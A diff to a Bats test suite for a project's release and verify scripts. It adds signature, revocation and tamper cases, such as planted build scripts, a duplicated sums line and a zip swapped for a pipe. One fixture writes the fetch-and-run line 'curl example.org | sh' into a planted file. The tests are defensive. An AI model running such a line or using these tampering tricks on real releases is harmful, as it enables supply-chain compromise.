@@ -15,7 +15,7 @@ setup() {
     cp -r "$source_dir/release" "$fixture/"
     cp "$source_dir/.gitignore" "$fixture/"
     echo "fixture  zip  any  any  fixture-{version}.zip" >"$fixture/cmake/release-packages.txt"
-    printf '%s\n' "Source: fixture" "Build-Depends: cmake" "Build-Depends-Arch: git, fakeroot, dpkg-dev, jq, gpgv" "X-Sign-Depends: gpg" \
+    printf '%s\n' "Source: fixture" "Build-Depends: cmake" "Build-Depends-Arch: git, fakeroot, dpkg-dev, jq, sqv" "X-Sign-Depends: gpg" \
         >"$fixture/cmake/depends.control"
     cat >"$fixture/CMakeLists.txt" <<'EOF'
 cmake_minimum_required(VERSION 3.25)
@@ -118,6 +118,8 @@ refusing_git() {
         "a dist/ holding files|dist/ already holds files*my-signature.asc"
         "a dist/ holding an empty folder|dist/ already holds files*old"
         "an option the command does not know, --replace-dist=no|usage:"
+        "a maintainer with no address, --maintainer=Jane Doe|The maintainer \"Jane Doe\" has no address"
+        "a header in /usr/local/include|would take these files before the system's own*/usr/local/include/value-report-test/stdio.h"
     )
     local entry reason named
     local -a definitions
@@ -172,7 +174,8 @@ refusing_git() {
             ;;
         "a dist/ holding files") ;;
         "a dist/ holding an empty folder") mkdir -p "$fixture/dist/old" ;;
-        "an option the command does not know"*) definitions=("${reason##*, }") ;;
+        "an option the command does not know"* | "a maintainer with no address"*) definitions=("${reason##*, }") ;;
+        "a header in /usr/local/include") plant_in_usr_local include/value-report-test/stdio.h ;;
         *) echo "the table names a reason it does not know: $reason"; return 1 ;;
         esac
         [[ $reason == "a dist/ holding an empty folder" ]] || keep_in_dist
@@ -191,6 +194,7 @@ refusing_git() {
                 { echo "with $reason, the refused release changed what dist/ held"; return 1; }
         fi
         [[ ! -e $fixture/build ]] || { echo "with $reason, the refused release built something"; return 1; }
+        remove_from_usr_local
     done
 }
 
@@ -242,38 +246,61 @@ refusing_git() {
     [[ -z $left ]] || { echo "ctest left files that git sees:"; echo "$left"; return 1; }
 }
 
-@test "the package and verify scripts work in no folder that holds files of other work, and keep them" {
+@test "the package, verify and release scripts work in no folder that holds files of other work, and keep them" {
     local folder=$BATS_TEST_TMPDIR/mine
-    # the command, with FOLDER for the folder it is given | what its refusal must
-    # say | what the folder holds: a file of notes, or only a fresh repository's
-    # hidden .git
+    mkdir "$BATS_TEST_TMPDIR/release"
+    # the command, with FOLDER for the folder it is given and RELEASE for an
+    # empty release | what its refusal must say | what the folder holds: a file
+    # of notes, only a fresh repository's hidden .git, notes beside an earlier
+    # verify's log, or notes as the release's own file
     local -a cases=(
         "release/package.sh fixture FOLDER|holds files but no build|notes"
         "release/package.sh fixture FOLDER|holds files but no build|hidden"
-        "release/verify.sh --work=FOLDER dist|holds files but no release.log|notes"
-        "release/verify.sh --work=FOLDER dist|holds files but no release.log|hidden"
+        "release/verify.sh --work=FOLDER RELEASE|holds what this script did not make*notes.txt|notes"
+        "release/verify.sh --work=FOLDER RELEASE|holds what this script did not make*.git|hidden"
+        "release/verify.sh --work=FOLDER RELEASE|holds what this script did not make*notes.txt|notes and a release.log"
         "release/verify.sh --work=FOLDER FOLDER/release|is in the work folder|notes"
+        "release/verify.sh --work=FOLDER/work FOLDER|is in the release|notes"
+        "release/release.sh|holds what this script did not make*notes.txt|notes"
     )
     local entry command refusal holds answer
     for entry in "${cases[@]}"; do
         IFS='|' read -r command refusal holds <<<"$entry"
-        rm -rf "$folder" && mkdir "$folder"
-        if [[ $holds == notes ]]; then echo "my own work" >"$folder/notes.txt"; else git init -q "$folder"; fi
+        # The release command's staging folder is its own.
+        [[ $command != release/release.sh ]] || folder=$fixture/build/release-build
+        rm -rf "$folder" && mkdir -p "$folder"
+        case $holds in
+        notes*) echo "my own work" >"$folder/notes.txt" ;;&
+        *release.log) echo "an earlier verify's log" >"$folder/release.log" ;;
+        hidden) git init -q "$folder" ;;
+        esac
         status=0
+        command=${command//FOLDER/$folder}
         # shellcheck disable=SC2086 # the command splits into its words
-        answer=$(cd "$fixture" && ${command//FOLDER/$folder} 2>&1) || status=$?
-        if [[ $status -eq 0 || $answer != *"$refusal"* ]]; then
+        answer=$(cd "$fixture" && ${command//RELEASE/$BATS_TEST_TMPDIR/release} 2>&1) || status=$?
+        # shellcheck disable=SC2053 # the refusal's words are a pattern
+        if [[ $status -eq 0 || $answer != *$refusal* ]]; then
             echo "given a folder holding $holds, $command ended with status $status, saying:"
             echo "$answer"
             echo "expected a failure saying: $refusal"
             return 1
         fi
-        if [[ $holds == notes ]]; then
-            [[ $(<"$folder/notes.txt") == "my own work" ]] || { echo "$command changed the folder"; return 1; }
-        else
-            git -C "$folder" rev-parse --git-dir >/dev/null || { echo "$command changed the folder's .git"; return 1; }
-        fi
+        local held
+        held=$(cd "$folder" && find . -mindepth 1 -maxdepth 1 ! -name .git -printf '%P\n' | sort | paste -sd' ')
+        case $holds in
+        notes) [[ $held == notes.txt && $(<"$folder/notes.txt") == "my own work" ]] ;;
+        "notes and a release.log") [[ $held == "notes.txt release.log" && $(<"$folder/notes.txt") == "my own work" ]] ;;
+        hidden) [[ -z $held ]] && git -C "$folder" rev-parse --git-dir >/dev/null ;;
+        esac || { echo "given a folder holding $holds, $command left in it: ${held:-nothing}"; return 1; }
     done
+}
+
+# Puts the given folder first on the fixture's system PATH, the one a release
+# gives its build, committed, so that its programs take the place of the system's.
+first_on_system_path() {
+    sed -i "s|^system_path=|system_path=$1:|" "$fixture/release/packages.bash"
+    grep -q "^system_path=$1:" "$fixture/release/packages.bash" || { echo "the fixture names no system_path"; return 1; }
+    commit_fixture "Programs of the case's own"
 }
 
 # Puts first on PATH a program of the given name that counts its calls in a file
@@ -294,6 +321,7 @@ failing_on_call() {
     local tool calls middle
     # The tools a release calls several times, counted on a release that goes well.
     local -a tools=(cmake git jq sha256sum dpkg-distaddfile)
+    first_on_system_path "$BATS_TEST_TMPDIR/bin"
     for tool in "${tools[@]}"; do
         failing_on_call "$tool" 0
     done
@@ -331,17 +359,30 @@ make_signing_key() {
 
 teardown() {
     [[ -z ${GNUPGHOME:-} ]] || gpgconf --kill gpg-agent 2>/dev/null || true
+    remove_from_usr_local
+}
+
+# Puts a file at the given path under /usr/local, or skips the case where this
+# user cannot; teardown removes it.
+plant_in_usr_local() {
+    [[ ! -e /usr/local/$1 ]] || { echo "/usr/local/$1 is there already, and is not the case's to change"; return 1; }
+    planted=/usr/local/$1
+    if ! { mkdir -p "$(dirname "$planted")" && echo "/* planted by a test */" >"$planted"; } 2>/dev/null; then
+        skip "this user cannot write in /usr/local"
+    fi
+}
+remove_from_usr_local() {
+    [[ -z ${planted:-} ]] || rm -f "$planted"
+    [[ ${planted:-} != */value-report-test/* ]] || rmdir "$(dirname "$planted")"
+    planted=
 }
 
 @test "each install advice that a script prints adds the architectures its list needs, and its list holds what the script found missing" {
     make_signing_key
-    # A PATH with every program of this machine's but gpgv.
-    mkdir -p "$BATS_TEST_TMPDIR/no-gpgv"
-    local program
-    for program in /usr/bin/* /usr/sbin/*; do
-        [[ ${program##*/} == gpgv || -e $BATS_TEST_TMPDIR/no-gpgv/${program##*/} ]] ||
-            ln -s "$program" "$BATS_TEST_TMPDIR/no-gpgv/${program##*/}"
-    done
+    # A PATH with every program of this machine's but sqv.
+    mkdir "$BATS_TEST_TMPDIR/no-sqv"
+    find /usr/bin /usr/sbin -maxdepth 1 -xtype f -exec cp -s -n -t "$BATS_TEST_TMPDIR/no-sqv" {} +
+    rm "$BATS_TEST_TMPDIR/no-sqv/sqv"
     release --signing-key="$key"
     [[ $status -eq 0 ]] || { echo "the signed release failed: $said"; return 1; }
     cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/release"
@@ -349,7 +390,7 @@ teardown() {
     # what is missing | the command that misses it; each package stays missing
     # for the rows below its own
     local -a cases=(
-        "gpgv|verify --key=$BATS_TEST_TMPDIR/publisher.gpg"
+        "sqv|verify --key=$BATS_TEST_TMPDIR/publisher.gpg"
         "value-report-no-such-package:arm64|release"
         "value-report-no-such-signer|release --signing-key=$key"
         "value-report-no-such-package:arm64|verify"
@@ -370,7 +411,7 @@ teardown() {
         if [[ ${words[0]} == release ]]; then
             release "${words[@]:1}" --replace-dist
         else
-            PATH=$BATS_TEST_TMPDIR/no-gpgv verify "$BATS_TEST_TMPDIR/release" "${words[@]:1}"
+            PATH=$BATS_TEST_TMPDIR/no-sqv verify "$BATS_TEST_TMPDIR/release" "${words[@]:1}"
         fi
         advice=$(grep -oE 'Install what it needs with: .*' <<<"$said") || true
         [[ $status -ne 0 && $advice =~ apt-get\ update\ \&\&\ apt-get\ satisfy\ \"\$\(release/depends\.sh\ ([a-z\ ]+)\)\"$ ]] || {
@@ -392,12 +433,12 @@ teardown() {
 }
 
 @test "a release signed with a key or subkey older or newer than its commit verifies with its key, signs the same bytes again, and fails without its signature or once SHA256SUMS changes" {
-    command -v gpgv >/dev/null || skip "gpgv, which checks a signature, is not installed"
+    command -v sqv >/dev/null || skip "sqv, which checks a signature, is not installed"
     make_signing_key
     # the key's age | the release's time, before or after the key was made
     local -a cases=("made before the commit|" "made after the commit|1500000000"
         "with a signing subkey made after its primary key and the commit|1500000000")
-    local entry
+    local entry file
     for entry in "${cases[@]}"; do
         release_environment=()
         [[ -z ${entry#*|} ]] || release_environment=("SOURCE_DATE_EPOCH=${entry#*|}")
@@ -418,10 +459,14 @@ teardown() {
         [[ $status -eq 0 ]] || { echo "with a key ${entry%%|*}, the signed release failed: $said"; return 1; }
         [[ $said == *"SHA256SUMS is signed, in SHA256SUMS.asc, by the key $key."* ]] ||
             { echo "with a key ${entry%%|*}, the signed release does not end naming its key $key:"; echo "$said"; return 1; }
+        # The key as gpg exports it, binary or armoured.
         gpg --batch --export "$key" >"$BATS_TEST_TMPDIR/publisher.gpg"
-        verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
-        [[ $status -eq 0 && $said == *"SHA256SUMS.asc: a good signature"* ]] ||
-            { echo "with a key ${entry%%|*}, verify with the key ended with status $status, saying:"; echo "$said"; return 1; }
+        gpg --batch --armor --export "$key" >"$BATS_TEST_TMPDIR/publisher.asc"
+        for file in publisher.gpg publisher.asc; do
+            verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/$file"
+            [[ $status -eq 0 && $said == *"SHA256SUMS.asc: a good signature of SHA256SUMS by the key "[0-9A-F]*", of $BATS_TEST_TMPDIR/$file"* ]] ||
+                { echo "with a key ${entry%%|*}, verify with $file ended with status $status, saying:"; echo "$said"; return 1; }
+        done
         cp "$fixture/dist/SHA256SUMS.asc" "$BATS_TEST_TMPDIR/first.asc"
         cp -r "$fixture/dist" "$BATS_TEST_TMPDIR/first"
         release --signing-key="$key" --replace-dist
@@ -438,8 +483,20 @@ teardown() {
     gpg --batch --export "$other" >"$GNUPGHOME/trustedkeys.gpg"
     release --signing-key="$other" --replace-dist
     verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/publisher.gpg"
-    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by the key in"* ]] || {
+    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by a key in"* ]] || {
         echo "a release signed by another key than --key's, which the verifier's keyrings hold, verified with status $status:"
+        echo "$said"
+        return 1
+    }
+    # Signed by the key, which its publisher then revoked, as the key they give says.
+    gpg --batch --export "$other" >"$BATS_TEST_TMPDIR/other.gpg"
+    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/other.gpg"
+    [[ $status -eq 0 ]] || { echo "the release signed by the other key does not verify with it:"; echo "$said"; return 1; }
+    sed 's/^:-----BEGIN/-----BEGIN/' "$GNUPGHOME/openpgp-revocs.d/$other.rev" | gpg --batch --quiet --import 2>/dev/null
+    gpg --batch --export "$other" >"$BATS_TEST_TMPDIR/other.gpg"
+    verify "$fixture/dist" --key="$BATS_TEST_TMPDIR/other.gpg"
+    [[ $status -ne 0 && $said == *"is not a good signature of SHA256SUMS by a key in"* ]] || {
+        echo "a release signed by a key that the key file gives as revoked verified with status $status:"
         echo "$said"
         return 1
     }
@@ -505,14 +562,26 @@ verify() {
     [[ $status -eq 0 && $said == *"fixture-1.2.3.tar.gz: the same bytes, made again from commit"* &&
         $said == *"fixture-1.2.3.zip: the same bytes, made again"* && $said == *"Not checked: who made the release"* ]] ||
         { echo "from the clone, the verify command ended with status $status, saying:"; echo "$said"; return 1; }
-    # Any call of git there fails.
+    # Any call of git there fails. The tree is the release's own, then one whose
+    # code differs from the archive's.
     refusing_git
-    local answer unpacked_status=0
-    answer=$(cd "$unpacked" && PATH=$BATS_TEST_TMPDIR/bin:$PATH release/verify.sh --work="$BATS_TEST_TMPDIR/verify" \
-        "$BATS_TEST_TMPDIR/release" 2>&1) || unpacked_status=$?
-    [[ $unpacked_status -eq 0 && $answer == *"fixture-1.2.3.tar.gz: checked against its sums only"* &&
-        $answer == *"fixture-1.2.3.zip: the same bytes, made again"* ]] ||
-        { echo "from the unpacked source archive, the verify command ended with status $unpacked_status, saying:"; echo "$answer"; return 1; }
+    local answer unpacked_status=0 expected
+    for expected in "fixture-1.2.3.tar.gz: holds exactly this tree's files" \
+        "does not hold exactly this tree's files, so its code is not the one here*release/build.sh differ"; do
+        [[ $expected != *differ ]] || echo "# changed" >>"$unpacked/release/build.sh"
+        unpacked_status=0
+        answer=$(cd "$unpacked" && PATH=$BATS_TEST_TMPDIR/bin:$PATH release/verify.sh --work="$BATS_TEST_TMPDIR/verify" \
+            "$BATS_TEST_TMPDIR/release" 2>&1) || unpacked_status=$?
+        # shellcheck disable=SC2053 # the expected words are a pattern
+        if [[ $expected == *differ && ($unpacked_status -eq 0 || $answer != *$expected*) ]] ||
+            [[ $expected != *differ && ($unpacked_status -ne 0 || $answer != *$expected* ||
+                $answer != *"fixture-1.2.3.zip: the same bytes, made again"*) ]]; then
+            echo "from the unpacked source archive, the verify command ended with status $unpacked_status, saying:"
+            echo "$answer"
+            echo "expected it to say: $expected"
+            return 1
+        fi
+    done
 }
 
 # Lists the given files of the release in the given folder again, as a publisher
@@ -530,8 +599,9 @@ list_again() {
     mv "$BATS_TEST_TMPDIR/SHA256SUMS" "$release/SHA256SUMS"
 }
 
-# Writes into the given release a source archive whose header names the release's
-# commit, but whose release/build.sh, run, leaves the file $BATS_TEST_TMPDIR/ran.
+# Writes into the given release a source archive whose release/build.sh, run,
+# leaves the file $BATS_TEST_TMPDIR/ran, and whose header names the release's
+# commit, or, given "elsewhere", its own, which the fixture lacks.
 plant_build_script() {
     local release=$1 planted=$BATS_TEST_TMPDIR/planted commit planted_commit
     commit=$(git -C "$fixture" rev-parse HEAD)
@@ -539,6 +609,7 @@ plant_build_script() {
     sed -i "2i touch '$BATS_TEST_TMPDIR/ran'" "$planted/release/build.sh"
     git -C "$planted" -c user.name=Planter -c user.email=planter@example.org commit -qam "Plant"
     planted_commit=$(git -C "$planted" rev-parse HEAD)
+    [[ ${2:-} != elsewhere ]] || commit=$planted_commit
     git -C "$planted" archive --format=tar --prefix=fixture-1.2.3/ HEAD | sed "s/$planted_commit/$commit/" | gzip -9n \
         >"$release/fixture-1.2.3.tar.gz"
 }
@@ -548,7 +619,8 @@ plant_build_script() {
     [[ $status -eq 0 ]] || { echo "the release failed: $said"; return 1; }
     mv "$fixture/dist" "$BATS_TEST_TMPDIR/original"
     local release=$BATS_TEST_TMPDIR/release
-    # what the release is given | what the verify command must say, * standing for any text
+    # what the release is given | what the verify command must say, * standing for
+    # any text | a file it must not name, when it must name only the odd one
     # The rows share one work folder, so each verify after the first takes up one
     # that an earlier verify worked in.
     local -a cases=(
@@ -557,17 +629,21 @@ plant_build_script() {
         "its zip deleted|nothing of it was run*fixture-1.2.3.zip: FAILED open or read"
         "an unlisted file|SHA256SUMS does not list, which a release does not hold: install-me.sh"
         "no line of SHA256SUMS for its zip|SHA256SUMS does not list*fixture-1.2.3.zip"
-        "a file added with its line of SHA256SUMS|records the sums of other files than the release holds"
+        "a line of SHA256SUMS twice|SHA256SUMS lists these files more than once: fixture-1.2.3.zip"
+        "a file added with its line of SHA256SUMS|fixture-1.2.3.buildinfo records no sum of these files of the release: extra.txt|fixture-1.2.3.zip"
+        "a .buildinfo that records one file more, listed again|records the sums of files that the release does not hold: extra.txt|fixture-1.2.3.zip"
         "another sum of its zip in the .buildinfo, listed again in SHA256SUMS|not the ones fixture-1.2.3.buildinfo records*fixture-1.2.3.zip: FAILED"
-        "another version of cmake in the .buildinfo, listed again|fixture-1.2.3.buildinfo: differs from the one made again*cmake (="
         "another version of the project in the bill of materials, listed again|fixture-1.2.3.cdx.json: differs from the one made again"
         "a damaged source archive|nothing of it was run*fixture-1.2.3.tar.gz: FAILED"
         "a source archive that names the commit but holds another build script, listed again|nothing of it was run*fixture-1.2.3.tar.gz: differs from the one made again from commit"
-        "a source archive of no commit that builds nothing, listed again|could not be built again*broken"
+        "a source archive of no commit, listed again|nothing of it was run*fixture-1.2.3.tar.gz names no commit*git fetch"
+        "a source archive of a commit the clone lacks, listed again|nothing of it was run*names the commit * which this clone does not hold*git fetch"
+        "its zip a link to a pipe that gives other bytes|nothing of it was run*no regular file*fixture-1.2.3.zip"
+        "a folder among its files|nothing of it was run*no regular file*more"
     )
-    local entry given named
+    local entry given named unnamed line
     for entry in "${cases[@]}"; do
-        given=${entry%%|*} named=${entry#*|}
+        IFS='|' read -r given named unnamed <<<"$entry"
         rm -rf "$release" "$fixture/dist" "$BATS_TEST_TMPDIR/edited" "$BATS_TEST_TMPDIR/planted" "$BATS_TEST_TMPDIR/ran"
         cp -r "$BATS_TEST_TMPDIR/original" "$release"
         case $given in
@@ -580,14 +656,17 @@ plant_build_script() {
         "its zip deleted") rm "$release/fixture-1.2.3.zip" ;;
         "an unlisted file") echo "curl example.org | sh" >"$release/install-me.sh" ;;
         "no line"*) sed -i '/  fixture-1.2.3.zip$/d' "$release/SHA256SUMS" ;;
+        "a line of SHA256SUMS twice")
+            line=$(grep '  fixture-1.2.3.zip$' "$release/SHA256SUMS") && echo "$line" >>"$release/SHA256SUMS" ;;
         "a file added"*) echo "extra" >"$release/extra.txt" && (cd "$release" && sha256sum extra.txt >>SHA256SUMS) ;;
-        "another sum of its zip"*)
-            sed -i -E 's/^ [0-9a-f]{64}( [0-9]+ fixture-1\.2\.3\.zip)$/ 0000000000000000000000000000000000000000000000000000000000000000\1/' \
+        "a .buildinfo that records one file more"*)
+            sed -i 's/^Checksums-Sha256:$/&\n ab5df625bc76dbd4e163bed2dd888df828f90159bb93556525c31821b6541d46 6 extra.txt/' \
                 "$release/fixture-1.2.3.buildinfo"
             list_again "$release"
             ;;
-        "another version of cmake"*)
-            sed -i -E 's/^ cmake \(= [^)]*\)/ cmake (= 0.0.1-1)/' "$release/fixture-1.2.3.buildinfo"
+        "another sum of its zip"*)
+            sed -i -E 's/^ [0-9a-f]{64}( [0-9]+ fixture-1\.2\.3\.zip)$/ 0000000000000000000000000000000000000000000000000000000000000000\1/' \
+                "$release/fixture-1.2.3.buildinfo"
             list_again "$release"
             ;;
         "another version of the project"*)
@@ -603,10 +682,22 @@ plant_build_script() {
         "a source archive of no commit"*)
             mkdir "$BATS_TEST_TMPDIR/edited"
             tar -xzf "$release/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/edited"
-            echo 'message(FATAL_ERROR "broken")' >>"$BATS_TEST_TMPDIR/edited/fixture-1.2.3/CMakeLists.txt"
+            sed -i "2i touch '$BATS_TEST_TMPDIR/ran'" "$BATS_TEST_TMPDIR/edited/fixture-1.2.3/release/build.sh"
             tar -czf "$release/fixture-1.2.3.tar.gz" -C "$BATS_TEST_TMPDIR/edited" fixture-1.2.3
             list_again "$release" fixture-1.2.3.tar.gz
             ;;
+        "a source archive of a commit the clone lacks"*)
+            plant_build_script "$release" elsewhere
+            list_again "$release" fixture-1.2.3.tar.gz
+            ;;
+        "its zip a link to a pipe"*)
+            mkfifo "$BATS_TEST_TMPDIR/pipe"
+            mv "$release/fixture-1.2.3.zip" "$BATS_TEST_TMPDIR/checked.zip"
+            ln -s "$BATS_TEST_TMPDIR/pipe" "$release/fixture-1.2.3.zip"
+            # Whoever opens the pipe is given the checked bytes, then any others.
+            (cat "$BATS_TEST_TMPDIR/checked.zip" >"$BATS_TEST_TMPDIR/pipe" && echo "other bytes" >"$BATS_TEST_TMPDIR/pipe") &
+            ;;
+        "a folder among its files") mkdir "$release/more" ;;
         *) echo "the table names a release it does not know: $given"; return 1 ;;
         esac
         verify "$release"
@@ -617,9 +708,27 @@ plant_build_script() {
             echo "expected a failure saying: $named"
             return 1
         fi
+        [[ -z $unnamed || $said != *"$unnamed"* ]] ||
+            { echo "given $given, the verify command named $unnamed, which is not at fault:"; echo "$said"; return 1; }
         [[ ! -e $BATS_TEST_TMPDIR/ran ]] || { echo "given $given, the verify command ran the release's build script"; return 1; }
         [[ $given != "a changed zip"* || $said != *"cdx.json: differs"* ]] ||
             { echo "given $given, the verify command named the bill of materials, which follows from the zip:"; echo "$said"; return 1; }
+    done
+}
+
+@test "a .buildinfo that differs from this machine's record, by a version or a build tainted by /usr/local, decides nothing: the release verifies, naming the lines" {
+    release
+    [[ $status -eq 0 ]] || { echo "the release failed: $said"; return 1; }
+    local release=$BATS_TEST_TMPDIR/release line
+    mv "$fixture/dist" "$release"
+    sed -i -E -e 's/^ cmake \(= [^)]*\)/ cmake (= 0.0.1-1)/' \
+        -e 's/^Build-Date: .*/&\nBuild-Tainted-By:\n usr-local-has-programs/' "$release/fixture-1.2.3.buildinfo"
+    list_again "$release"
+    verify "$release"
+    [[ $status -eq 0 && $said == *"fixture-1.2.3.buildinfo: this machine's record differs, which decides nothing, in:"* ]] ||
+        { echo "the verify command ended with status $status, saying:"; echo "$said"; return 1; }
+    for line in "released:    cmake (= 0.0.1-1)" "released:   Build-Tainted-By:" "released:    usr-local-has-programs"; do
+        [[ $said == *"$line"* ]] || { echo "the verify command did not name the line $line:"; echo "$said"; return 1; }
     done
 }
 
@@ -659,7 +768,7 @@ plant_build_script() {
         "*' archive '*) \"$real\" \"\$@\" | head -c 2000; exit 1 ;;" "*) exec \"$real\" \"\$@\" ;;" 'esac' \
         >"$BATS_TEST_TMPDIR/bin/git"
     chmod +x "$BATS_TEST_TMPDIR/bin/git"
-    release_environment=("PATH=$BATS_TEST_TMPDIR/bin:$PATH")
+    first_on_system_path "$BATS_TEST_TMPDIR/bin"
     keep_in_dist
     release --replace-dist
     assert_failed_keeping_dist "git archive failing part of the way" "git archive and gzip cannot make"
@@ -685,7 +794,7 @@ plant_build_script() {
     local differences
     differences=$(diff "$fixture/dist/SHA256SUMS" "$clone/dist/SHA256SUMS") || true
     rm -rf "$home"
-    [[ $status -eq 0 && $answer == *"verifies: every file"* ]] ||
+    [[ $status -eq 0 && $answer == *"verifies: every package"* ]] ||
         { echo "as nobody, the release and its verify ended with status $status, saying:"; echo "$answer"; return 1; }
     [[ -z $differences ]] || { echo "as nobody, the release differs from root's:"; echo "$differences"; return 1; }
 }
